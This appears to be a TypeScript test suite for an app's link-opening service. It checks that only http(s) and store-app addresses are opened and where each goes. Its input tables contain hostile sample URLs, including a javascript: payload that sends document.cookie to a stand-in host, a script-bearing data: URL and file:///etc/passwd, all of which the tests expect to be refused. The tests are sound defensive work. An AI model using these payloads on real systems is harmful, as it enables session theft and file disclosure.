/*
 * Covers which addresses may leave the app and where each one goes. The two address filters are
 * checked on their own first, then the service, whose methods filter the address before choosing a
 * path by platform: a new tab on the web, and the in-app view or the system launcher on a device.
 * Each case reads both the boolean result and the calls on the fake window and plugins, since a
 * refused link must return false and also open nothing.
 */
import { BrowserService, safeStoreAddress, safeWebAddress, WEB_VIEW_OPTIONS } from './browser.service';
import { fakeNativePlugins } from './native-plugins.fake';

function setup(platform: 'android' | 'web') {
  const fake = fakeNativePlugins(platform);
  // The mock returns undefined, and the service still reports true: on the web, handing the
  // address to the window counts as opened.
  const win = { open: vi.fn() };
  const service = new BrowserService(fake.nativePlugins, win as unknown as Window);
  const log = vi.spyOn(console, 'log').mockImplementation(() => undefined);
  return { fake, win, service, log };
}

describe('safeWebAddress keeps only absolute http(s) links', () => {
  // The result is the parsed href, not the input text, so scheme and host come out in lower case
  // and the space becomes %20. Addresses without a scheme fail to parse because no base is given;
  // javascript:, data:, file: and intent: links do parse and are dropped for their protocol.
  it.each([
    ['https://play.example.in/store?id=app', 'https://play.example.in/store?id=app'],
    ['HTTP://Example.IN/a b', 'http://example.in/a%20b'],
    ['javascript:alert(document.cookie)', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['file:///etc/passwd', undefined],
    ['intent://scan/#Intent;scheme=zxing;end', undefined],
    ['//evil.example/x', undefined],
    ['/tabs/tab1', undefined],
    ['', undefined],
    [undefined, undefined],
  ])('%j gives %j', (url, expected) => {
    expect(safeWebAddress(url)).toBe(expected);
  });
});

describe("safeStoreAddress adds only the store apps' own schemes", () => {
  // Web addresses pass through safeWebAddress first, and only then is the scheme compared with the
  // store list. The number 42 is turned away by its type, before any parsing.
  it.each([
    ['https://apps.apple.com/app/id1', 'https://apps.apple.com/app/id1'],
    ['market://details?id=in.tamzoru.vavu', 'market://details?id=in.tamzoru.vavu'],
    ['itms-apps://apps.apple.com/app/id1', 'itms-apps://apps.apple.com/app/id1'],
    ['intent://details#Intent;end', undefined],
    ['javascript:alert(1)', undefined],
    [42, undefined],
  ])('%j gives %j', (url, expected) => {
    expect(safeStoreAddress(url)).toBe(expected);
  });
});

describe('BrowserService', () => {
  // In a browser both methods end in the same openTab call, so one expectation fits the two.
  it.each(['openInApp', 'openSystem'] as const)('%s opens a new tab with noopener on the web', async (method) => {
    const { win, service } = setup('web');
    expect(await service[method]('https://example.in/faq')).toBe(true);
    expect(win.open).toHaveBeenCalledWith('https://example.in/faq', '_blank', 'noopener');
  });

  it.each(['openInApp', 'openSystem'] as const)(
    '%s opens nothing for a refused link and logs only the scheme',
    async (method) => {
      // Both platforms are tried because the address check comes before the platform is looked at.
      for (const platform of ['web', 'android'] as const) {
        const { fake, win, service, log } = setup(platform);
        expect(await service[method]('javascript:fetch("//x?"+document.cookie)')).toBe(false);
        expect(win.open).not.toHaveBeenCalled();
        expect(fake.plugins.inAppBrowser.openInWebView).not.toHaveBeenCalled();
        expect(fake.plugins.launcher.openUrl).not.toHaveBeenCalled();
        // The scheme is logged without its colon, and the script after it must stay out of the
        // log.
        expect(log).toHaveBeenCalledWith('browser refused address==', 'javascript');
      }
    },
  );

  it('opens the in-app view on a device and reports its closing once', async () => {
    const { fake, service } = setup('android');
    const onClosed = vi.fn();
    expect(await service.openInApp('https://example.in/page', { onClosed })).toBe(true);
    expect(fake.plugins.inAppBrowser.openInWebView).toHaveBeenCalledWith({
      url: 'https://example.in/page',
      options: WEB_VIEW_OPTIONS,
    });
    // The address stays hidden, a fresh cache and cookie jar, and media keeps playing in the background.
    expect(WEB_VIEW_OPTIONS).toMatchObject({
      showURL: false,
      showToolbar: true,
      closeButtonText: 'Close',
      clearCache: true,
      clearSessionCache: true,
      mediaPlaybackRequiresUserAction: false,
      android: { allowZoom: true, hardwareBack: true, pauseMedia: false },
      iOS: { allowInLineMediaPlayback: false, enableViewportScale: false, allowOverScroll: true },
    });
    // The first event removes the listener and clears its handle before onClosed runs. The await
    // gives pending promise work a turn, and the second event must then reach nobody.
    fake.fire('browserClosed');
    await Promise.resolve();
    fake.fire('browserClosed');
    expect(onClosed).toHaveBeenCalledTimes(1);
  });

  it('drops the close listener and resolves false when the device cannot open the view', async () => {
    const { fake, service } = setup('android');
    // The close listener is added before the view is opened, so a failed opening has to take it
    // away again. Otherwise the closing of a later view would also call this onClosed.
    fake.plugins.inAppBrowser.openInWebView.mockRejectedValue(new Error('no browser'));
    const onClosed = vi.fn();
    expect(await service.openInApp('https://example.in/page', { onClosed })).toBe(false);
    // The service does not wait for the removal, so one turn is given before the listeners are
    // counted.
    await Promise.resolve();
    expect(fake.listenerCount('browserClosed')).toBe(0);
  });

  // A launcher that answers completed: false and one that rejects look the same to the caller:
  // both give false.
  it.each([
    ['the system opened it', { completed: true }, true],
    ['nothing could open it', { completed: false }, false],
    ['the launcher failed', new Error('no handler'), false],
  ])('on a device, openSystem hands the address to the system: %s', async (_name, outcome, opened) => {
    const { fake, service } = setup('android');
    // An Error in the table stands for a rejected launcher call, any other value for its answer.
    if (outcome instanceof Error) fake.plugins.launcher.openUrl.mockRejectedValue(outcome);
    else fake.plugins.launcher.openUrl.mockResolvedValue(outcome);
    expect(await service.openSystem('https://play.example.in/app?id=1')).toBe(opened);
    expect(fake.plugins.launcher.openUrl).toHaveBeenCalledWith({ url: 'https://play.example.in/app?id=1' });
    expect(fake.plugins.inAppBrowser.openInWebView).not.toHaveBeenCalled();
  });

  // Store schemes are accepted only on a device. In a browser openStore uses the plain web filter,
  // so the same market: link that reaches the launcher on Android opens nothing there.
  it.each([
    ['a store app link on a device', 'android', 'market://details?id=in.tamzoru.vavu', 'launcher'],
    ['a web store page in a browser', 'web', 'https://play.example.in/app', 'tab'],
    ['a store app link in a browser', 'web', 'market://details?id=in.tamzoru.vavu', 'nothing'],
    ['an intent: link on a device', 'android', 'intent://x#Intent;end', 'nothing'],
  ] as const)('openStore opens %s', async (_name, platform, url, where) => {
    const { fake, win, service } = setup(platform);
    expect(await service.openStore(url)).toBe(where !== 'nothing');
    // Both targets are counted in every row, so an address that went to the wrong place or to two
    // places fails.
    expect(fake.plugins.launcher.openUrl).toHaveBeenCalledTimes(where === 'launcher' ? 1 : 0);
    expect(win.open).toHaveBeenCalledTimes(where === 'tab' ? 1 : 0);
  });
});
